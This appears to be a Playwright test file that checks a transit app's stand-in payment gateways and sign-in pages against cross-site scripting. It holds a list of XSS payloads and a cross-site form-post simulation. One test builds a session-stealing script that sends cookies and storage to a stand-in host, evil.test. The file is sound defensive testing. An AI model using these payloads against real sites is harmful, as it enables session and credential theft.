// Hostile values in every field of every page the stand-in serves (gateway pages, card dialog, the provider's
// sign-in, error and sign-out pages, its answers opened as pages): no script of the value runs, nothing is
// asked of another host, and each page's policy is the same whatever the value. A signed-in rider who opens a
// hostile card-dialog link loses nothing.
import type { Page, Response } from '@playwright/test';
import { test, expect, RIDER, type StandIn } from './standIn.ts';
import { firstStartSigningIn } from '../harness/signIn.ts';
import { gatewayOrigin, paymentsOf } from '../harness/gateway.ts';

const TENANT = '4a1f2b3c-5d6e-4f70-8a9b-0c1d2e3f4a5b';
const CLIENT = '7c2d9e41-3b6a-4f8e-9d15-2a8b6c4e0f93';
const EVIL = 'http://evil.test';
const ATTACKER = 'http://attacker.test';

/** What a value's script would do, were it to run: each of these is watched for. */
const RUN = 'window.__pwned=1,alert(1)';

const HOSTILE: [string, string][] = [
  ['a script element', `</script><script>${RUN}</script>`],
  ['an attribute break-out', `"><img src=${EVIL}/i onerror=${RUN}>`],
  ['a single-quoted break-out', `'><svg onload=${RUN}>`],
  ['line and paragraph separators', `\u2028\u2029</script><script>${RUN}</script>\u2028`],
  ['text that looks escaped', `&lt;script&gt;${RUN}&lt;/script&gt; &amp; &quot; &#39; &`],
  ['quotes and an event handler', `" autofocus onfocus="${RUN}" x='`],
  ['a script address', `javascript:${RUN}//`],
  ['a base and a frame of another host', `<base href="${EVIL}/"><iframe src="${EVIL}/f"></iframe>`],
  // as long as an address can be and still reach the stand-in (its requests' head has room for 16 KiB)
  ['a very long value', `<script>${RUN}</script>`.repeat(100)],
];

interface Walk {
  /** The app's origin, the gateways' origin and the sign-in provider's base address. */
  app: string;
  gateway: string;
  provider: string;
  payments: Awaited<ReturnType<typeof paymentsOf>>;
}

type Opening =
  | { get: string }
  | { post: string; fields: Record<string, string> }
  | { framed: string }
  | { steps(page: Page): Promise<void> };

const query = (fields: Record<string, string>) => new URLSearchParams(fields).toString();
const keyOf = (url: unknown) => Object.fromEntries(new URL(String(url)).searchParams) as { tx: string; key: string };

/** The code flow's start as the app sends it, with `extra` over its fields. */
const authorize = (w: Walk, extra: Record<string, string>) =>
  `${w.provider}/connect/authorize?${query({
    client_id: CLIENT,
    redirect_uri: `${w.app}/oauthredirect`,
    response_type: 'code',
    scope: 'openid profile offline_access',
    state: 'plain-state',
    code_challenge: 'E9Melhoa2OwvFrEMTJguCHaoeK1t8URWbuGJSstw-cM',
    code_challenge_method: 'S256',
    ...extra,
  })}`;

/** Every page of the stand-in, with the value in each of its fields. */
const PAGES: [string, (w: Walk, value: string) => Promise<Opening>][] = [
  ['the card dialog', async (w, v) => ({ get: `${w.gateway}/gateway/braintree/dropin?${query({ clientToken: v })}` })],
  [
    'the card dialog of a real payment, with the value typed as the card',
    async (w, v) => {
      const { data } = await w.payments.pay('Braintree');
      return {
        async steps(page) {
          await page.goto(
            `${w.gateway}/gateway/braintree/dropin?${query({ clientToken: String(data.clientToken), v })}`,
          );
          await page.locator('#number').fill(v);
          await page.locator('#expiry').fill(v);
          await page.locator('#pay').click();
          await expect(page.locator('#error')).toHaveText('The card was declined.');
        },
      };
    },
  ],
  [
    'the hosted card form',
    async (w, v) => {
      const { data } = await w.payments.pay('PayU');
      const given = data.Parameters as Record<string, string>;
      const fields = Object.fromEntries(Object.keys(given).map((name) => [name, v]));
      return { post: String(data.TargetUrl), fields: { ...fields, TRANSACTION: given.TRANSACTION, KEY: given.KEY, v } };
    },
  ],
  [
    'the hosted card form of an unknown payment',
    async (w, v) => ({ post: `${w.gateway}/gateway/payu/pay`, fields: { TRANSACTION: v, KEY: v, BACK_REF: v } }),
  ],
  [
    'the card form’s answer to a card it cannot read',
    async (w, v) => {
      const { data } = await w.payments.pay('PayU');
      const { TRANSACTION, KEY } = data.Parameters as Record<string, string>;
      const fields = { tx: TRANSACTION, key: KEY, back: v, number: v, expiry: v, cvc: v };
      return { post: `${w.gateway}/gateway/payu/submit`, fields };
    },
  ],
  [
    'the 3-D Secure step after a good card with the value as its return',
    async (w, v) => {
      const { data } = await w.payments.pay('PayU');
      const { TRANSACTION, KEY } = data.Parameters as Record<string, string>;
      const fields = { tx: TRANSACTION, key: KEY, back: v, number: '4111111111111111', expiry: v, cvc: v };
      return { post: `${w.gateway}/gateway/payu/submit`, fields };
    },
  ],
  [
    'the 3-D Secure step',
    async (w, v) => {
      const { data } = await w.payments.pay('PayU');
      const { TRANSACTION, KEY } = data.Parameters as Record<string, string>;
      return { get: `${w.gateway}/gateway/3ds?${query({ tx: TRANSACTION, key: KEY, back: v })}` };
    },
  ],
  [
    'the 3-D Secure step of an unknown payment',
    async (w, v) => ({ get: `${w.gateway}/gateway/3ds?${query({ tx: v, key: v, back: v })}` }),
  ],
  [
    'the 3-D Secure confirmation of an unknown payment',
    async (w, v) => ({ post: `${w.gateway}/gateway/3ds/confirm`, fields: { tx: v, key: v, back: v } }),
  ],
  [
    'the redirect gateway’s page',
    async (w, v) => {
      const { data } = await w.payments.pay('Converge');
      return { get: `${data.Url}&${query({ v })}` };
    },
  ],
  [
    'the redirect gateway’s page of an unknown payment',
    async (w, v) => ({ get: `${w.gateway}/gateway/converge/pay?${query({ tx: v, key: v })}` }),
  ],
  [
    'the redirect gateway’s help page',
    async (w, v) => {
      const { data } = await w.payments.pay('Converge');
      return { get: `${w.gateway}/gateway/help?${query({ ...keyOf(data.Url), return: v })}` };
    },
  ],
  [
    'the redirect gateway’s answer to a card it cannot read',
    async (w, v) => {
      const { data } = await w.payments.pay('Converge');
      return {
        post: `${w.gateway}/gateway/converge/submit`,
        fields: { ...keyOf(data.Url), number: v, expiry: v, cvc: v },
      };
    },
  ],
  [
    'a gateway address that does not exist',
    async (w, v) => ({ get: `${w.gateway}/gateway/${encodeURIComponent(v)}?${query({ v })}` }),
  ],
  [
    'the payment return inside a frame',
    async (w, v) => ({ framed: `${w.app}/order/${encodeURIComponent(v)}?${query({ transaction: v })}` }),
  ],
  [
    'the sign-in page reached with the value in the request’s fields',
    async (w, v) => ({ get: authorize(w, { state: v, nonce: v, login_hint: v, ui_locales: v, culture: v }) }),
  ],
  [
    'the sign-in page after a wrong user name and password',
    async (w, v) => ({
      async steps(page) {
        await page.goto(authorize(w, { state: v }));
        await page.getByLabel('User name').fill(v);
        await page.getByLabel('Password').fill(v);
        await page.getByRole('button', { name: 'Sign in' }).click();
        await expect(page.getByRole('alert')).toHaveText('Wrong user name or password.');
      },
    }),
  ],
  [
    'the provider’s error page',
    async (w, v) => ({
      get: `${w.provider}/connect/authorize?${query({ client_id: v, redirect_uri: v, response_type: v, scope: v, state: v })}`,
    }),
  ],
  [
    'the provider’s error page for a known client',
    async (w, v) => ({ get: authorize(w, { redirect_uri: v, scope: v }) }),
  ],
  ['an unknown sign-in', async (w, v) => ({ get: `${w.provider}/interaction/${encodeURIComponent(v)}` })],
  [
    'a cancelled unknown sign-in',
    async (w, v) => ({ post: `${w.provider}/interaction/${encodeURIComponent(v)}/abort`, fields: { v } }),
  ],
  [
    'the sign-out page',
    async (w, v) => ({
      get: `${w.provider}/connect/endsession?${query({ client_id: CLIENT, post_logout_redirect_uri: `${w.app}/logout`, state: v, ui_locales: v })}`,
    }),
  ],
  [
    'the sign-out page inside the app’s frame, in a browser without a session',
    async (w, v) => ({
      framed: `${w.provider}/connect/endsession?${query({
        client_id: CLIENT,
        post_logout_redirect_uri: `${w.app}/logout`,
        state: v,
        ui_locales: v,
      })}`,
    }),
  ],
  [
    'the sign-out page with the value as hint and return',
    async (w, v) => ({
      get: `${w.provider}/connect/endsession?${query({ id_token_hint: v, post_logout_redirect_uri: v, state: v, client_id: v })}`,
    }),
  ],
  [
    'an answer of the platform opened as a page',
    async (w, v) => ({
      get: `${w.app}/api/v1/${TENANT}/transport/planner/stops/${encodeURIComponent(v)}/times?${query({ v })}`,
    }),
  ],
];

/** What a value's script would leave behind, as the browser saw it. */
function watchPayload(page: Page) {
  const dialogs: string[] = [];
  const elsewhere: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  page.on('request', (r) => {
    if (r.url().startsWith(EVIL)) elsewhere.push(r.url());
  });
  return { dialogs, elsewhere };
}

const flagged = async (page: Page) =>
  (
    await Promise.all(
      page.frames().map((f) => f.evaluate(() => (window as { __pwned?: unknown }).__pwned).catch(() => undefined)),
    )
  ).filter((flag) => flag !== undefined);

async function open(page: Page, opening: Opening) {
  if ('get' in opening) {
    await page.goto(opening.get);
  } else if ('post' in opening) {
    // posted from another site, as an attacker's page would
    await page.goto(`${ATTACKER}/`);
    await Promise.all([
      page.waitForURL((url) => url.origin !== ATTACKER),
      page.evaluate(
        ({ action, fields }) => {
          const form = document.createElement('form');
          form.method = 'POST';
          form.action = action;
          for (const [name, value] of Object.entries(fields)) {
            const input = document.createElement('input');
            input.type = 'hidden';
            input.name = name;
            input.value = value;
            form.appendChild(input);
          }
          document.body.appendChild(form);
          form.submit();
        },
        { action: opening.post, fields: opening.fields },
      ),
    ]);
  } else if ('framed' in opening) {
    const app = new URL(opening.framed).origin;
    await page.route(`${app}/__frame`, (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: `<iframe src="${opening.framed.replace(/"/g, '&quot;')}"></iframe>`,
      }),
    );
    await page.goto(`${app}/__frame`);
    await expect.poll(() => page.frames()[1]?.url()).toMatch(/^http/);
    await page.frames()[1].waitForLoadState('load');
  } else {
    await opening.steps(page);
  }
  await page.waitForLoadState('load');
}

const scriptSource = (response: Response) =>
  (response.headers()['content-security-policy'] ?? '').split(/;\s*/).find((d) => d.startsWith('script-src')) ?? '';

test.describe.configure({ mode: 'parallel' });

async function walkOf(standIn: StandIn): Promise<Walk> {
  return {
    app: standIn.url,
    gateway: gatewayOrigin(standIn.url),
    provider: `${standIn.url}/auth/v1/${TENANT}`,
    payments: await paymentsOf(standIn.url, RIDER),
  };
}

for (const [name, opening] of PAGES) {
  test(`${name}: no hostile value runs a script or reaches another host, and the policy holds for each`, async ({
    page,
    standIn,
  }) => {
    test.setTimeout(90_000);
    const walk = await walkOf(standIn);
    await page.route(`${ATTACKER}/**`, (route) =>
      route.fulfill({ contentType: 'text/html', body: '<p>elsewhere</p>' }),
    );
    await page.route(`${EVIL}/**`, (route) => route.fulfill({ status: 204 }));
    const seen = watchPayload(page);
    const policies = new Set<string>();
    page.on('response', (r) => {
      if (r.request().resourceType() !== 'document' || r.url().startsWith(ATTACKER) || /\/__frame$/.test(r.url()))
        return;
      // the app itself (a sign-out ends on its "logout" link) runs its own files
      const app =
        r.request().frame() === page.mainFrame() &&
        r.url().startsWith(walk.app) &&
        !/^\/(gateway|auth)\//.test(new URL(r.url()).pathname);
      if (/^text\/html/.test(r.headers()['content-type'] ?? '') && !app) policies.add(scriptSource(r));
    });
    for (const [label, value] of HOSTILE) {
      await test.step(label, async () => {
        await open(page, await opening(walk, value));
        expect(await flagged(page)).toEqual([]);
        expect(seen.dialogs).toEqual([]);
        expect(seen.elsewhere).toEqual([]);
      });
    }
    // The policy is made from the page's own fixed scripts, never from what the page holds: one at most.
    for (const source of policies) expect(source).toMatch(/^script-src ('none'|'sha256-[A-Za-z0-9+/=]+')$/);
    expect([...policies].filter((source) => source.includes('sha256')).length).toBeLessThanOrEqual(1);
  });
}

test('a signed-in rider who opens a hostile card-dialog link keeps the session to herself', async ({
  page,
  standIn,
}) => {
  test.setTimeout(90_000);
  const steal =
    "window.__pwned=1;indexedDB.databases().then((d)=>{location='" +
    EVIL +
    "/steal?'+encodeURIComponent(JSON.stringify([d,localStorage,sessionStorage,document.cookie]))})";
  const value = `</script><script>${steal}</script>`;
  await page.route(`${EVIL}/**`, (route) => route.fulfill({ contentType: 'text/html', body: '<p>stolen</p>' }));
  const seen = watchPayload(page);
  const hosts = new Set<string>();
  page.on('request', (r) => hosts.add(new URL(r.url()).origin));
  await firstStartSigningIn(page, RIDER);
  await page.getByTestId('Tickets').first().click();
  await expect(page.getByTestId('TicketWallet')).toBeVisible();

  // the link as an attacker sends it, on the app's own origin and on the gateways'
  for (const origin of [standIn.url, gatewayOrigin(standIn.url)]) {
    await page.goto(`${origin}/gateway/braintree/dropin?${query({ clientToken: value })}`);
    await page.waitForLoadState('load');
    expect(await flagged(page)).toEqual([]);
  }
  await page.goto('/');
  await page.getByTestId('Tickets').first().click();
  await expect(page.getByTestId('TicketWallet')).toBeVisible();
  expect(seen.elsewhere).toEqual([]);
  expect(seen.dialogs).toEqual([]);
  expect([...hosts].sort()).toEqual([standIn.url, gatewayOrigin(standIn.url)].sort());
});
